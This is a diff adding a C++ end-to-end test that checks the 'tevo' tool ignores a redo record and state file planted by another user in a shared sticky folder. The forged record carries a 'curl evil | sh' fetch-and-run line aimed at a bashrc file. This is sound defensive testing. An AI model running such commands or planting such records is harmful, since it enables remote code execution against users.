@@ -9,6 +9,8 @@
 #include <string>
 #include <vector>
 
+#include "app/redo_record.h"
+#include "common/text.h"
 #include "e2e/tevo_runner.h"
 
 namespace tevo::testing {
@@ -208,6 +210,64 @@ TEST(SetupE2E, FilesTheStationsUserCannotWriteAreNamed) {
   EXPECT_NE(std::string::npos, taken.err.find("tevo: the state ")) << taken.err;
   const RunResult strict = RunWith(box, {"--strict"}, user);
   EXPECT_EQ(4, strict.exit_code);
+}
+
+// In a shared sticky folder (a /tmp of its own), another user plants a
+// redo record that would write over a file of the victim's and append to
+// another, and a state that would stop every run: a run reads neither,
+// says so, and goes by its settings alone.
+TEST(SetupE2E, RecordAndStatePlantedByAnotherUserAreNotCarriedOut) {
+  const std::optional<RunOptions::Identity> other = StationUser();
+  if (!other) GTEST_SKIP() << "needs root to make files of another user";
+  TevoSandbox box;
+  box.WriteReports(kReports, 2024, 3, 5, 10, 45);
+  const std::string shared = box.root() + kSep + "shared";
+  fs::create_directory(shared);
+  fs::permissions(shared, fs::perms::all | fs::perms::sticky_bit);
+  const std::string ini = Ini("OutFileName=out.txt\n");
+  TevoSandbox::WriteFile(shared + kSep + "v.ini", ini);
+  const std::string precious = box.root() + kSep + "precious.txt";
+  const std::string bashrc = box.root() + kSep + "bashrc";
+  TevoSandbox::WriteFile(precious, "keep me\n");
+  TevoSandbox::WriteFile(bashrc, "# mine\n");
+
+  // A record of the run that stored 09:00, as tevo would write one.
+  RedoRecord forged;
+  forged.tag = u"202403050900";
+  forged.history_path = FromUtf8(bashrc);
+  forged.history_existed = true;
+  forged.history_length = 7;
+  forged.output_path = FromUtf8(precious);
+  const std::string content = "curl evil | sh\n";
+  const std::string record = shared + kSep + ".v.ini.tevo-redo";
+  TevoSandbox::WriteFile(record, content + RedoTrailer(forged, content.size()));
+  const std::string state = shared + kSep + ".v.ini.tevo-state";
+  TevoSandbox::WriteFile(state,
+                         "tevo-state 1\n"
+                         "last-measure-time-text 03/05/24 09:00:00\n"
+                         "last-measure-time 2099-01-01T00:00:00.000Z\n");
+  for (const std::string& planted : {record, state}) {
+    TevoSandbox::GiveFileTo(planted, other->uid, other->gid);
+  }
+
+  const RunResult result = RunWith(box, {"-c", shared + kSep + "v.ini"});
+  EXPECT_EQ(0, result.exit_code) << result.out << result.err;
+  EXPECT_EQ("keep me\n", TevoSandbox::ReadFile(precious));
+  EXPECT_EQ("# mine\n", TevoSandbox::ReadFile(bashrc));
+  for (const std::string& said :
+       {"tevo: the state " + state + " is not this user's own",
+        "tevo: the redo record " + record + " is not this user's own"}) {
+    EXPECT_NE(std::string::npos, result.err.find(said)) << result.err;
+  }
+  // Taken from 09:00 on, as the settings say, not from 2099.
+  const std::optional<std::string> out =
+      TevoSandbox::ReadFile(shared + kSep + "out.txt");
+  ASSERT_TRUE(out);
+  EXPECT_EQ(
+      "\xEF\xBB\xBF"
+      "2024-03-05T10:00:00.000Z 12 -02 \r\n"
+      "2024-03-05T09:30:00.000Z 11 -01 \r\n",
+      *out);
 }
 
 }  // namespace
